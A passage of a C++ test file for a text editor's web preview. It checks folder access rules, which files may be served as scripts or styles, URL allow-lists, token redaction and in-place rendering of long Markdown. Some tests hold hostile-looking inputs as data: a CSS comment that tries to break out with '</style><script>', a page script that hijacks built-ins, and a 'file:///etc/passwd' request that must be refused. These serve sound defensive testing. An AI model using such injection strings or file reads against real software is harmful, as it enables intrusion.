    EXPECT_TRUE(folderless.answer(QFile::encodeName(root + "/page.html"), PreviewFetch::mainFrame).mimeType.size());
    EXPECT_TRUE(folderless.answer(QFile::encodeName(root + "/sub/a.png"), PreviewFetch::image).mimeType.isEmpty())
        << "folderless pages read nothing";
}

// A page of no project opens the files beside it only where they are no one else's doing and
// nothing the user keeps apart.
TEST(PreviewScheme, ALonePageOpensItsFolderOnlyWhereThatOpensNothingElse)
{
    QTemporaryDir dir;
    const QString home = dir.filePath("home");
    const QString data = home + "/datos/ZudeZAR";
    for (const char *folder : {"home/sitio/sub", "home/.ssh", "home/.config/app", "home/datos/ZudeZAR/x", "home/abierta",
                               "home/grupo", "home/pegajosa", "home/ajena"})
        ASSERT_TRUE(QDir().mkpath(dir.filePath(folder)));
    const auto mode = [&](const char *folder, mode_t bits) {
        ASSERT_EQ(::chmod(QFile::encodeName(dir.filePath(folder)).constData(), bits), 0);
    };
    mode("home/sitio", 0755);
    mode("home/abierta", 0777);
    mode("home/pegajosa", 01777); // as /tmp
    mode("home/grupo", 0775);
    ASSERT_TRUE(QFile::link(home + "/.ssh", home + "/llaves"));
    const uid_t me = ::geteuid();
    // Another user's folder: as root, one given to another uid; else the user's own, checked
    // for another uid.
    const bool root = me == 0;
    if (root) {
        ASSERT_EQ(::chown(QFile::encodeName(dir.filePath("home/ajena")).constData(), 4242, 4242), 0);
    }
    const QString others = root ? home + "/ajena" : home + "/sitio";
    const uid_t other = root ? me : me + 1000;
    // Whether the test's own group counts as the user's alone decides a group-writable folder.
    struct stat group {};
    ASSERT_EQ(::stat(QFile::encodeName(dir.filePath("home/grupo")).constData(), &group), 0);
    const bool ownGroup = OwnerCheck::groupIsPrivateTo(group.st_gid, me);
    struct Case {
        QString folder;
        uid_t user;
        bool opens;
    };
    const Case cases[] = {
        {home + "/sitio", me, true},
        {home + "/sitio/sub", me, true},
        {home, me, false},                 // the home folder
        {dir.path(), me, false},           // above it
        {"/", me, false},
        {home + "/.ssh", me, false},        // hidden
        {home + "/llaves", me, false},      // hidden, through a link
        {home + "/.config/app", me, false}, // below a hidden one
        {data, me, false},                  // the program's data
        {data + "/x", me, false},
        {home + "/abierta", me, false},     // everyone may write
        {home + "/pegajosa", me, false},    // everyone may add files
        {home + "/grupo", me, ownGroup},    // a group's members may write
        {others, other, false},             // another user's folder
        {home + "/missing", me, false},
    };
    for (const Case &c : cases)
        EXPECT_EQ(PreviewScheme::opensLoneFolder(c.folder, home, {data}, c.user), c.opens)
            << c.folder.toStdString() << " for " << c.user;
    if (me != 0) {
        EXPECT_TRUE(PreviewScheme::opensLoneFolder("/usr/share", home, {data}, me)) << "root's own folders";
    }
}

TEST(PreviewScheme, WhatRunsOrAppliesIsJudgedByTheFileServed)
{
    QTemporaryDir dir;
    const QString root = dir.path();
    for (const char *name : {".env", "app.js", "data.json", "style.css"}) {
        QFile file(root + "/" + name);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("API_KEY = 'hunter2';\n");
    }
    // Links as a checkout makes them.
    ASSERT_TRUE(QFile::link(".env", root + "/settings.js"));
    ASSERT_TRUE(QFile::link("app.js", root + "/library"));
    ASSERT_TRUE(QFile::link(".env", root + "/theme.css"));
    PreviewSchemeHandler handler;
    const QString page = PreviewScheme::pagePath(root, QStringLiteral("page.html"));
    handler.setPage(page, QStringLiteral("<p>página</p>"), root);
    struct Case {
        QString path;
        PreviewFetch kind;
        const char *mimeType; // empty: not served
    };
    const Case cases[] = {
        {root + "/app.js", PreviewFetch::script, "application/javascript"},
        {root + "/library", PreviewFetch::script, "application/javascript"}, // its real name is a script's
        {root + "/settings.js", PreviewFetch::script, ""},
        {root + "/settings.js", PreviewFetch::subFrame, "text/plain"}, // shown as what it is
        {root + "/.env", PreviewFetch::script, ""},
        {root + "/data.json", PreviewFetch::script, ""},
        {root + "/style.css", PreviewFetch::stylesheet, "text/css"},
        {root + "/theme.css", PreviewFetch::stylesheet, ""},
        {root + "/theme.css", PreviewFetch::image, "text/plain"},
        {page, PreviewFetch::script, ""},
        {page, PreviewFetch::stylesheet, ""},
        {page, PreviewFetch::subFrame, "text/html;charset=utf-8"},
    };
    for (const Case &c : cases) {
        const PreviewAnswer answer = handler.answer(QFile::encodeName(c.path), c.kind);
        EXPECT_EQ(answer.mimeType.toStdString(), c.mimeType) << c.path.toStdString() << " as " << int(c.kind);
        if (answer.file) {
            EXPECT_EQ(answer.realPath, QFile::encodeName(QFileInfo(c.path).canonicalFilePath())) << c.path.toStdString();
        }
    }
}

// ---- The web view

TEST_F(PreviewViewTest, PagesByLanguage)
{
    auto markdown = open(DocOrigin::untitled(), "markdown",
                         "# Título\n\n```\n</script><b>no</b>\n```\n\nfin");
    renderNow();
    EXPECT_TRUE(TestSupport::waitUntil([&] { return js("document.querySelector('h1')?.textContent").toString() == "Título"; }, 10000));
    EXPECT_EQ(js("document.querySelector('pre code').textContent").toString(), "</script><b>no</b>\n");
    EXPECT_TRUE(bodyText().contains("fin"));

    // The sheet applies as written, and nothing in it ends the page's style element.
    auto css = open(DocOrigin::untitled(), "css",
                    "h1 { color: red } /* </style><script>document.title = 'corrió'</script> */\n"
                    "h2::after { content: \"</STYLE >\" } li { background: url(a</style.png) }");
    renderNow();
    EXPECT_EQ(js("getComputedStyle(document.querySelector('h1')).color").toString(), "rgb(255, 0, 0)");
    EXPECT_EQ(js("document.querySelector('h1').textContent").toString(), "Título");
    EXPECT_EQ(js("getComputedStyle(document.querySelector('h2'), '::after').content").toString(), "\"</STYLE >\"");
    EXPECT_TRUE(js("getComputedStyle(document.querySelector('li')).backgroundImage").toString().endsWith("/a%3C/style.png\")"))
        << js("getComputedStyle(document.querySelector('li')).backgroundImage").toString().toStdString();
    EXPECT_NE(js("document.title").toString(), "corrió");

    auto plain = open(DocOrigin::untitled(), Languages::plain().id.toLatin1().constData(), "x");
    const auto rendered = model.lastDocument();
    renderNow();
    EXPECT_EQ(bodyText(), "Sin vista previa para " + plain->language().displayName() + ".");
    EXPECT_EQ(model.lastDocument(), rendered) << "a page without preview is no document's";

    // No data-URL size limit: a page over 2 MB (and within the preview's own) arrives whole.
    QString big = QStringLiteral("<!doctype html><meta charset=utf-8><body><p>ñ</p>");
    const QString row = QStringLiteral("<div>%1</div>\n").arg(QString(90, u'a'));
    while (big.size() < 3 * 1024 * 1024)
        big += row;
    big += QStringLiteral("<p id=end>fin</p>");
    auto html = open(DocOrigin::untitled(), "html", big);
    renderNow();
    EXPECT_EQ(js("document.getElementById('end').textContent").toString(), "fin");
    EXPECT_EQ(js("document.querySelector('p').textContent").toString(), "ñ");
}

TEST_F(PreviewViewTest, RelativeFilesOfTheProjectOnly)
{
    const QString project = dir.filePath("project");
    ws->addProjectFolder(project);
    ASSERT_TRUE(saveRedDot(project + "/img/dot.png"));
    ASSERT_TRUE(saveRedDot(dir.filePath("secret.png")));
    const QString text = "<!doctype html><body><img id=in src='../img/dot.png'><img id=out src='../../secret.png'>";
    const QString path = write("project/pages/page.html", text.toUtf8());
    open(DocOrigin::local(path), "html", text);
    renderNow();
    EXPECT_EQ(js("document.getElementById('in').naturalWidth").toInt(), 3);
    EXPECT_EQ(js("document.getElementById('out').naturalWidth").toInt(), 0);
    EXPECT_TRUE(model.engine()->url().path().endsWith("/project/pages/page.html")) << model.engine()->url().toString().toStdString();
}

TEST_F(PreviewViewTest, TypingRendersOnceAfterAPauseAndOnlyWhileShown)
{
    auto doc = open(DocOrigin::untitled(), "html", "<p>a</p>");
    renderNow();
    const int before = loads;
    doc->storage().noteAttributesChanged(TextRange(0, 3));
    TestSupport::settle(PreviewModel::typingDelayMs + 200);
    EXPECT_EQ(loads, before) << "colours are no edit of the text";
    for (int i = 0; i < 5; ++i)
        doc->storage().replace(TextRange(doc->storage().length(), 0), QStringLiteral("<p>%1</p>").arg(i));
    TestSupport::settle(200);
    EXPECT_EQ(loads, before) << "still waiting for the pause";
    ASSERT_TRUE(TestSupport::waitUntil([&] { return loads > before; }, 30000));
    TestSupport::settle(PreviewModel::typingDelayMs + 200);
    EXPECT_EQ(loads, before + 1);
    EXPECT_TRUE(bodyText().contains("4"));

    ws->setShowPreview(false);
    doc->storage().replace(TextRange(0, 0), QStringLiteral("<p>oculto</p>"));
    TestSupport::settle(PreviewModel::typingDelayMs + 200);
    EXPECT_EQ(loads, before + 1);
}

TEST_F(PreviewViewTest, TheSameDocumentKeepsItsScrollPosition)
{
    QString text;
    for (int i = 0; i < 300; ++i)
        text += QStringLiteral("Párrafo %1\n\n").arg(i);
    auto doc = open(DocOrigin::untitled(), "markdown", text);
    renderNow();
    js("window.scrollTo(0, 900)");
    ASSERT_EQ(js("window.scrollY").toInt(), 900);
    doc->storage().replace(TextRange(0, 0), QStringLiteral("Nuevo\n\n"));
    renderNow();
    EXPECT_TRUE(TestSupport::waitUntil([&] { return js("window.scrollY").toInt() == 900; }, 10000));

    open(DocOrigin::untitled(), "markdown", text);
    renderNow();
    EXPECT_EQ(js("window.scrollY").toInt(), 0) << "another document starts at the top";
}

TEST_F(PreviewViewTest, ThePageHasNoSayInTheReadersPlace)
{
    // A page that takes the names the program's questions once read, and what they might call.
    open(DocOrigin::untitled(), "html",
         "<div style='height:5000px'>alto</div><script>"
         "window.zudezarPage = { anchor: () => 'x'.repeat(1e7), complete: true };"
         "JSON.stringify = () => 'x'.repeat(1e7);"
         "Object.defineProperty(window, 'scrollY', { get: () => 'x'.repeat(1e7) });"
         "window.scrollTo = () => {};</script>");
    renderNow();
    const QString offset = QStringLiteral("document.scrollingElement.scrollTop");
    js(offset + " = 1200");
    ASSERT_EQ(js(offset).toInt(), 1200);
    renderNow();
    EXPECT_TRUE(TestSupport::waitUntil([&] { return js(offset).toInt() == 1200; }, 10000)) << js(offset).toInt();
}

TEST_F(PreviewViewTest, ALongMarkdownPageComesInPartsAndTakesEditsInPlace)
{
    // Blocks far taller than their text: the parts not shown yet have heights far from their own.
    QString text;
    for (int i = 0; i < 1000; ++i)
        text += QStringLiteral("## Título %1\n\n<div style=\"height: 200px\"></div>\n\nPárrafo %1\n\n").arg(i);
    auto doc = open(DocOrigin::untitled(), "markdown", text);
    renderNow();
    EXPECT_EQ(js("document.querySelectorAll('#c h2').length").toInt(), 1000);
    EXPECT_EQ(js("document.querySelectorAll('#c p').length").toInt(), 1000);
    EXPECT_GT(js("document.querySelectorAll('.zudezar-part').length").toInt(), 1);
    EXPECT_TRUE(js("Array.from(document.querySelectorAll('.zudezar-part')).slice(1).every((p) => "
                   "p.firstElementChild.nodeName === 'H2')")
                    .toBool())
        << "parts start at a heading";

    // An edit reaches the page in place: the rest of the page and the reader's place stay.
    js("document.querySelectorAll('#c h2')[900].kept = true; window.scrollTo(0, 3000)");
    const int loadsBefore = loads;
    const qsizetype at = doc->text().indexOf(QStringLiteral("Párrafo 10\n"));
    doc->storage().replace(TextRange(at, 10), QStringLiteral("Cambiado"));
    ASSERT_TRUE(TestSupport::waitUntil([&] { return updates > 0; }, 30000));
    EXPECT_EQ(js("document.querySelectorAll('#c p')[10].textContent").toString(), "Cambiado");
    EXPECT_EQ(js("document.querySelectorAll('#c p').length").toInt(), 1000);
    EXPECT_TRUE(js("document.querySelectorAll('#c h2')[900].kept === true").toBool());
    EXPECT_EQ(js("window.scrollY").toInt(), 3000);
    EXPECT_EQ(loads, loadsBefore);
    const int updatesAfterEdit = updates;
    model.render(true); // an edit of another document: this text did not change
    TestSupport::settle(300);
    EXPECT_EQ(updates, updatesAfterEdit);
    EXPECT_EQ(loads, loadsBefore);

    // A new page of the same document opens at the same heading, though the parts shown in the
    // old page had their own heights and in the new one have estimated ones.
    const QString topHeading = QStringLiteral("Array.from(document.querySelectorAll('#c h2')).find((h) => "
                                              "h.getBoundingClientRect().top >= -1)?.textContent");
    // The reader passed a part on the way: it shows there with its own height.
    js("document.querySelectorAll('#c h2')[200].scrollIntoView(); window.framed = false; "
       "requestAnimationFrame(() => requestAnimationFrame(() => { window.framed = true; }))");
    ASSERT_TRUE(TestSupport::waitUntil([&] { return js("window.framed").toBool(); }, 10000));
    js("document.querySelectorAll('#c h2')[600].scrollIntoView()");
    ASSERT_EQ(js(topHeading).toString(), "Título 600");
    renderNow();
    EXPECT_TRUE(TestSupport::waitUntil([&] { return js(topHeading).toString() == "Título 600"; }, 10000))
        << js(topHeading).toString().toStdString();

    // An edit asked for right after a new page does not get lost.
    model.render();
    doc->storage().replace(TextRange(0, 0), QStringLiteral("# Último\n\n"));
    model.render(true);
    EXPECT_TRUE(TestSupport::waitUntil([&] { return js("document.querySelector('#c h1')?.textContent").toString() == "Último"; }, 30000));

    // Shrunk to a short text, the page holds its blocks as they are.
    const int updatesBefore = updates;
    doc->storage().replace(TextRange(0, doc->storage().length()), QStringLiteral("# Corto\n\nfin"));
    ASSERT_TRUE(TestSupport::waitUntil([&] { return updates > updatesBefore; }, 30000));
    EXPECT_EQ(js("document.querySelectorAll('.zudezar-part').length").toInt(), 0);
    EXPECT_EQ(js("document.getElementById('c').innerHTML").toString(), "<h1>Corto</h1>\n<p>fin</p>\n");
}

TEST_F(PreviewViewTest, ALongMarkdownPageShowsItsBeginningFirstAndEndsAsOneRender)
{
    // Long enough to come in two steps; links whose definition comes last.
    QString text = QStringLiteral("# Principio\n\n[![insignia][img]][ref]\n\n");
    for (int i = 0; i < 1500; ++i)
        text += QStringLiteral("## Título %1\n\nPárrafo %1 con [un enlace][ref].\n\n").arg(i);
    text += QStringLiteral("FIN\n\n[ref]: https://example.com/\n[img]: data:image/gif;base64,R0lGODlhAQABAAAAACw=\n");
    ASSERT_GT(text.size(), 4 * 16384);
    auto doc = open(DocOrigin::untitled(), "markdown", text);
    renderNow();
    EXPECT_EQ(js("document.querySelectorAll('#c a[href=\"https://example.com/\"]').length").toInt(), 1501);
    EXPECT_TRUE(js("document.getElementById('c').textContent.includes('FIN')").toBool());
    const QString staged = js("document.getElementById('c').innerHTML").toString();
    js("zudezarPage.show(marked.parse(" + PreviewRenderer::scriptJSON(text) + "[0])); 0");
    EXPECT_TRUE(js("document.getElementById('c').innerHTML").toString() == staged) << "the same page as one render";

    // The beginning shows the blocks the whole text starts with, whatever crosses where it ends.
    struct Case {
        const char *name, *beginning;
    };
    const Case cases[] = {
        {"fence", "```\nA\n\nB\n\n```\n\n"},
        {"tilde fence", "~~~~\n```\n\nB\n~~~\n\nC\n~~~~\n\n"},
        {"comment", "<!--\n\nB\n\n-->\n\n"},
        {"pre", "<pre>\n\nB\n\n</pre>\n\n"},
        {"details", "<details>\n<summary>Más</summary>\n\nB\n\n</details>\n\n"},
        {"loose list", "- a\n\n- b\n\n1. c\n\n2) d\n\n"},
        {"list item's paragraph", "- a\n\n  more\n\n"},
        {"indented code", "    a\n\n    b\n\n"},
        {"reference", "[enlace][ref] ![imagen][img]\n\n"},
    };
    // A few screens after it, and the definitions.
    const QString rest = text.mid(text.indexOf(QStringLiteral("## Título 0")), 8000) + QStringLiteral("\n\n")
                         + text.mid(text.indexOf(QStringLiteral("[ref]: ")));
    for (const Case &c : cases) {
        const QString sample = QString::fromUtf8(c.beginning) + rest;
        const QString check = QStringLiteral(
            "(() => { const t = %1[0]; zudezarPage.start(t, null, 1);"
            "const html = (nodes) => Array.from(nodes).map((n) => n.outerHTML ?? n.textContent);"
            "const first = html(document.getElementById('c').childNodes);"
            "const d = document.createElement('div'); d.innerHTML = marked.parse(t); const whole = html(d.childNodes);"
            "return !zudezarPage.complete && first.length > 0 && first.length < whole.length "
            "&& first.every((h, i) => h === whole[i]); })()")
                                  .arg(PreviewRenderer::scriptJSON(sample));
        EXPECT_TRUE(js(check).toBool()) << c.name;
        EXPECT_TRUE(TestSupport::waitUntil([&] { return complete(); }, 30000)) << c.name;
    }

    // A text that comes while the rest of an earlier one is on its way: only the new one lands.
    js("zudezarPage.start(" + PreviewRenderer::scriptJSON(text) + "[0], null, 1); zudezarPage.update(marked.parse('# Nuevo')); 0");
    TestSupport::settle(500);
    EXPECT_EQ(js("document.getElementById('c').innerHTML").toString(), "<h1>Nuevo</h1>\n");
    EXPECT_TRUE(complete());

    // The same through the model: an edit while the page loads or completes.
    renderNow();
    const int before = loads;
    model.render();
    ASSERT_TRUE(TestSupport::waitUntil([&] { return loads > before; }, 30000));
    doc->storage().replace(TextRange(text.indexOf(QStringLiteral("FIN\n")), 3), QStringLiteral("EDITADO"));
    model.render(true);
    ASSERT_TRUE(TestSupport::waitUntil([&] {
        return complete() && js("document.getElementById('c').textContent.includes('EDITADO')").toBool();
    }, 30000));
    TestSupport::settle(500);
    EXPECT_TRUE(js("document.getElementById('c').textContent.includes('EDITADO')").toBool());
    EXPECT_EQ(js("document.querySelectorAll('#c h2').length").toInt(), 1500);

    // A new page of the same document opens where the reader was, near the top or far down.
    const QString topHeading = QStringLiteral("Array.from(document.querySelectorAll('#c h2')).find((h) => "
                                              "h.getBoundingClientRect().top >= -1)?.textContent");
    for (const int heading : {3, 1200}) {
        js(QStringLiteral("document.querySelectorAll('#c h2')[%1].scrollIntoView()").arg(heading));
        const QString shown = js(topHeading).toString();
        ASSERT_EQ(shown, QStringLiteral("Título %1").arg(heading));
        renderNow();
        EXPECT_TRUE(TestSupport::waitUntil([&] { return js(topHeading).toString() == shown; }, 10000))
            << js(topHeading).toString().toStdString();
    }
}

// A large document's page is made on a worker and comes as a new page, one at a time, the
// newest text after it; past the live size an edit leaves the page as it is and the line above
// it says so, until its button renders the text as it is then.
TEST_F(PreviewViewTest, ALargeDocumentRendersOffTheWindowOneAtATimeAndPastALimitWhenAsked)
{
    renderer.largeSize = 20000;
    std::unique_ptr<QWidget> bar(model.makeNoticeBar());
    struct Kind {
        const char *language;
        QString text;
        const char *shows;
    };
    QString md, html, json = QStringLiteral("["), css = QStringLiteral("body { color: red }\n");
    while (md.size() < 30000)
        md += QStringLiteral("## Sección\n\nPárrafo con **negrita** y `código`.\n\n");
    while (html.size() < 30000)
        html += QStringLiteral("<p>fila</p>\n");
    while (json.size() < 30000)
        json += QStringLiteral("{\"a\":1},");
    while (css.size() < 30000)
        css += QStringLiteral(".x { color: blue }\n");
    const Kind kinds[] = {{"markdown", md + QStringLiteral("FIN-MD \U0001F600"), "FIN-MD \U0001F600"},
                          {"html", html + QStringLiteral("<p>FIN-HTML é</p>"), "FIN-HTML é"},
                          {"json", json + QStringLiteral("\"FIN-JSON\"]"), "\"FIN-JSON\""},
                          {"css", css, "Subtítulo"}};
    for (const Kind &k : kinds) {
        open(DocOrigin::untitled(), k.language, k.text);
        renderNow();
        // A long Markdown page lays out only its parts near the screen: the text, not innerText.
        EXPECT_TRUE(js(QStringLiteral("document.body.textContent")).toString().contains(QString::fromUtf8(k.shows))) << k.language;
        EXPECT_TRUE(bar->isHidden()) << k.language;
    }

    auto doc = open(DocOrigin::untitled(), "markdown", md);
    renderNow();
    const QString heading = QStringLiteral("document.querySelector('#c h1')?.textContent");
    const int updatesBefore = updates, before = loads;
    for (int i = 1; i <= 3; ++i) {
        doc->storage().replace(TextRange(0, 0), QStringLiteral("# Edición %1\n\n").arg(i));
        model.render(true);
    }
    ASSERT_TRUE(TestSupport::waitUntil([&] { return js(heading).toString() == "Edición 3"; }, 30000));
    TestSupport::settle(PreviewModel::typingDelayMs + 300);
    EXPECT_EQ(loads, before + 2) << "the first edit's page, then the newest text's";
    EXPECT_EQ(updates, updatesBefore) << "never in place";

    model.liveSize = 20000;
    const int loadsBefore = loads;
    doc->storage().replace(TextRange(0, 0), QStringLiteral("# Tarde\n\n"));
    TestSupport::settle(PreviewModel::typingDelayMs + 500);
    EXPECT_EQ(loads, loadsBefore) << "past the live size an edit renders nothing";
    EXPECT_EQ(js(heading).toString(), "Edición 3");
    EXPECT_FALSE(bar->isHidden());
    EXPECT_TRUE(model.onDemandNotice().contains(QStringLiteral("últimos cambios"))) << model.onDemandNotice().toStdString();
    auto *refresh = bar->findChild<QPushButton *>(QStringLiteral("previewOnDemandRefresh"));
    ASSERT_TRUE(refresh);
    refresh->click();
    ASSERT_TRUE(TestSupport::waitUntil([&] { return js(heading).toString() == "Tarde" && loads > loadsBefore; }, 30000));
    TestSupport::settle(PreviewModel::typingDelayMs + 300);
    EXPECT_EQ(loads, loadsBefore + 1);
    EXPECT_TRUE(model.onDemandNotice().startsWith(QStringLiteral("Documento grande"))) << model.onDemandNotice().toStdString();

    open(DocOrigin::untitled(), "markdown", QStringLiteral("# Corto"));
    renderNow();
    EXPECT_TRUE(bar->isHidden());
    EXPECT_TRUE(model.onDemandNotice().isEmpty());
}

// A render asked for again (the column's button, a view shown) while a large page of the same
// text is made or loading adds nothing: the page is made and loaded once, not once more after
// it (twice the time of a page that takes long). Asked for with the text changed meanwhile, it
// follows (the test above).
TEST_F(PreviewViewTest, ALargePageAskedForAgainWithTheSameTextIsMadeOnce)
{
    renderer.largeSize = 20000;
    QString md;
    while (md.size() < 300000)
        md += QStringLiteral("## Sección\n\nPárrafo con **negrita** y `código`.\n\n");
    const QString last = QStringLiteral("Array.from(document.querySelectorAll('#c h1')).map((h) => h.textContent).join()");
    struct Case {
        const char *when;
        bool whileLoading;
    };
    for (const Case &c : {Case{"while it is made", false}, Case{"while it loads", true}}) {
        open(DocOrigin::untitled(), "markdown", md + QStringLiteral("# %1").arg(QString::fromLatin1(c.when)));
        ASSERT_TRUE(TestSupport::waitUntil([&] { return loads >= started; }, 30000));
        const int before = loads;
        // Asked again at once (the page still made on the worker), or as its load starts.
        QMetaObject::Connection again;
        if (c.whileLoading)
            again = QObject::connect(&model, &PreviewModel::pageStarted, [&] {
                QObject::disconnect(again);
                model.render();
            });
        model.render();
        if (!c.whileLoading)
            model.render();
        ASSERT_TRUE(TestSupport::waitUntil([&] { return loads > before && loads >= started && complete(); }, 60000)) << c.when;
        TestSupport::settle(PreviewModel::typingDelayMs + 1000);
        EXPECT_EQ(loads, before + 1) << c.when;
        EXPECT_EQ(js(last).toString(), QString::fromLatin1(c.when));
    }
}

// A document refused as too heavy offers no «Actualizar» above its refusal, edited or not: a
// press would refuse it again. A document of that size within the limit by its weight is shown
// and offers it.
TEST_F(PreviewViewTest, ARefusedDocumentOffersNoRefresh)
{
    renderer.pageLimit = 4000;
    renderer.largeSize = 2000;
    model.liveSize = 3000;
    std::unique_ptr<QWidget> bar(model.makeNoticeBar());
    QString dense;
    while (dense.size() < 5000)
        dense += QStringLiteral("<p>fila</p>\n");
    auto doc = open(DocOrigin::untitled(), "html", dense);
    renderNow();
    EXPECT_TRUE(bodyText().contains(QStringLiteral("demasiado grande"))) << bodyText().toStdString();
    EXPECT_TRUE(bar->isHidden());
    EXPECT_TRUE(model.onDemandNotice().isEmpty());
    doc->storage().replace(TextRange(0, 0), QStringLiteral("<p>más</p>"));
    TestSupport::settle(PreviewModel::typingDelayMs + 300);
    EXPECT_TRUE(bar->isHidden());
    EXPECT_TRUE(model.onDemandNotice().isEmpty());

    open(DocOrigin::untitled(), "html",
         QStringLiteral("<p>imagen</p><img src=\"data:image/png;base64,") + QString(6000, u'A') + QStringLiteral("\">"));
    renderNow();
    EXPECT_TRUE(bodyText().contains(QStringLiteral("imagen"))) << bodyText().toStdString();
    EXPECT_FALSE(bar->isHidden());
    EXPECT_TRUE(model.onDemandNotice().startsWith(QStringLiteral("Documento grande"))) << model.onDemandNotice().toStdString();
}

// A large page is let go once the engine has it: a reload from the view (its menu) then gets the
// page made anew from the text as it is, once.
TEST_F(PreviewViewTest, ALargePageReloadedAfterItWasLetGoIsMadeAgain)
{
    // Rendered only when asked: the edit below renders nothing by itself.
    renderer.largeSize = model.liveSize = 20000;
    QString md;
    while (md.size() < 30000)
        md += QStringLiteral("## Sección\n\nPárrafo con **negrita** y `código`.\n\n");
    auto doc = open(DocOrigin::untitled(), "markdown", md + QStringLiteral("# Primera"));
    renderNow();
    const QString heading = QStringLiteral("Array.from(document.querySelectorAll('#c h1')).map((h) => h.textContent).join()");
    EXPECT_EQ(js(heading).toString(), "Primera");
    doc->storage().replace(TextRange(doc->storage().length() - 7, 7), QStringLiteral("Segunda"));
    TestSupport::settle(PreviewModel::typingDelayMs + 300);
    const int before = loads;
    js(QStringLiteral("location.reload(); 0"));
    ASSERT_TRUE(TestSupport::waitUntil([&] { return js(heading).toString() == "Segunda"; }, 30000));
    ASSERT_TRUE(TestSupport::waitUntil([&] { return loads >= started && complete(); }, 30000));
    const int shown = loads;
    EXPECT_LE(shown, before + 2) << "the empty page the reload got, then the page made again";
    TestSupport::settle(PreviewModel::typingDelayMs + 1000);
    EXPECT_EQ(loads, shown) << "made once, not again and again";
    EXPECT_EQ(js(heading).toString(), "Segunda");
}

TEST_F(PreviewViewTest, AStalePhpPageNeverReplacesANewerOne)
{
    open(DocOrigin::untitled(), "php", "<?php usleep(700000); echo 'viejo';");
    model.render();
    open(DocOrigin::untitled(), "html", "<p>nuevo</p>");
    renderNow();
    EXPECT_EQ(bodyText(), "nuevo");
    TestSupport::settle(1500); // the PHP run ends meanwhile
    EXPECT_EQ(bodyText(), "nuevo");
}

// ---- What pages may reach

TEST(PreviewScheme, TheProfileAdmitsOurServerAndWhatAPageIsMadeOfFromHttps)
{
    using F = PreviewFetch;
    const PreviewOrigin origin(8765, "00112233445566778899aabbccddeeff");
    const QString page = "/p/README.md";
    struct Case {
        const char *url; // %1: the server
        PreviewFetch type;
        bool open, sealed; // admitted for a page that runs, for a sealed one
    };
    const Case cases[] = {
        {"%1/p/README.md?r=2", F::mainFrame, true, true},
        {"%1/p/img/a.png", F::image, true, true},
        {"%1/p/leak.html", F::mainFrame, true, false},
        {"%1/p/.env", F::subFrame, true, false},
        {"%1/p/.env", F::xhr, false, false},
        {"%1/p/.env", F::webSocket, false, false},
        // Scripts and style sheets of the server are judged by the file served (WhatRunsOrAppliesIsJudgedByTheFileServed).
        {"%1/p/.env", F::script, true, false},
        {"%1/p/style.css", F::stylesheet, true, false},
        // Another port, another name for the host, another scheme.
        {"http://127.0.0.1:8766/p/a.png", F::image, false, false},
        {"http://localhost:8765/p/a.png", F::image, false, false},
        {"https://127.0.0.1:8765/p/a.png", F::subFrame, false, false},
        {"ws://127.0.0.1:8765/p/", F::webSocket, false, false},
        {"zudezar-preview://page/p/img/a.png", F::image, false, false},
        {"https://example.org/a.png", F::image, true, true},
        {"https://example.org/x.js", F::script, true, false},
        {"https://example.org/x.css", F::stylesheet, true, false},
        {"https://example.org/x.woff2", F::font, true, false},
        {"https://example.org/", F::mainFrame, false, false},
        {"https://example.org/frame", F::subFrame, false, false},
        {"https://example.org/api", F::xhr, false, false},
        {"https://example.org/beacon", F::other, false, false},
        {"wss://example.org/", F::webSocket, false, false},
        {"http://127.0.0.1:8000/x.css", F::stylesheet, false, false},
        {"http://127.0.0.1:8000/a.png", F::image, false, false},
        {"ws://127.0.0.1:8000/", F::webSocket, false, false},
        {"file:///etc/passwd", F::subFrame, false, false},
        {"data:image/png;base64,AAAA", F::image, true, true},
    };
    for (const Case &c : cases) {
        const QUrl url(QString::fromLatin1(c.url).replace("%1", "http://127.0.0.1:8765"));
        EXPECT_EQ(PreviewSchemeHandler::admits(url, c.type, origin, page, false), c.open) << c.url;
        EXPECT_EQ(PreviewSchemeHandler::admits(url, c.type, origin, page, true), c.sealed) << c.url << " (sealed)";
    }
    EXPECT_FALSE(PreviewSchemeHandler::admits(origin.url("/p/a.png"), F::image, PreviewOrigin(), page, false))
        << "before the server listens, nothing is ours";
}

// What a page's address gives away, and what the engine's lines say of it.
TEST(PreviewScheme, AddressesCarryNoCredentialAndLinesNoAddress)
{
    const QByteArray token = "00112233445566778899aabbccddeeff";
    const PreviewOrigin origin(8765, token);
    struct Case {
        QByteArray path;     // a file's bytes
        const char *address; // its address on the server
    };
    const Case cases[] = {
        {"/home/ana/sitio/index.html", "http://127.0.0.1:8765/home/ana/sitio/index.html"},
        {"/home/ana/caf\xe9 y+b.html", "http://127.0.0.1:8765/home/ana/caf%E9%20y%2Bb.html"}, // not UTF-8
        {"/home/ana/\xc3\xb1#?.html", "http://127.0.0.1:8765/home/ana/%C3%B1%23%3F.html"},
    };
    for (const Case &c : cases) {
        const QString path = PathBytes::fromBytes(c.path);
        const QUrl url = origin.url(path);
        EXPECT_EQ(url.toEncoded().toStdString(), c.address);
        EXPECT_EQ(origin.pathOf(url), path) << c.address;
        EXPECT_EQ(origin.pathOf(QUrl::fromEncoded(c.address)), path) << "as the engine sends it back";
        EXPECT_FALSE(url.toEncoded().contains(token));
    }
    struct Line {
        const char *line, *redacted;
    };
    const Line lines[] = {
        {"Access to image at 'http://127.0.0.1:8765/home/ana/a%20b.png?r=2' from origin 'null' has been blocked",
         "Access to image at 'a b.png' from origin 'null' has been blocked"},
        {"GET http://127.0.0.1:8765/home/ana/x.js net::ERR_FAILED", "GET x.js net::ERR_FAILED"},
        {"http://localhost:8765/home/ana/", ""},
        {"clave 00112233445566778899AABBCCDDEEFF", "clave …"},
        {"http://127.0.0.1:8766/home/ana/x.js", "http://127.0.0.1:8766/home/ana/x.js"}, // another server's
        {"http://127.0.0.1:87650/home/ana/x.js", "http://127.0.0.1:87650/home/ana/x.js"},
        {"https://cdn.example/x.js", "https://cdn.example/x.js"},
    };
    for (const Line &l : lines)
        EXPECT_EQ(origin.redacted(QString::fromUtf8(l.line)).toStdString(), l.redacted) << l.line;
}

// ---- The web engine's module

TEST_F(PreviewFixture, WithoutItsModuleThePreviewSaysWhyAndRendersNothing)
{
    ws->setShowPreview(true);
    const QString missing = dir.filePath("ninguno/libzudezar_webengine.so");
    const QString garbage = write("basura.so", "no es una biblioteca");
    // Another user could have put anything there: refused before it loads.
    const QString open = write("abierto/libzudezar_webengine.so", "no es una biblioteca");
    ASSERT_EQ(::chmod(QFile::encodeName(open).constData(), 0666), 0);
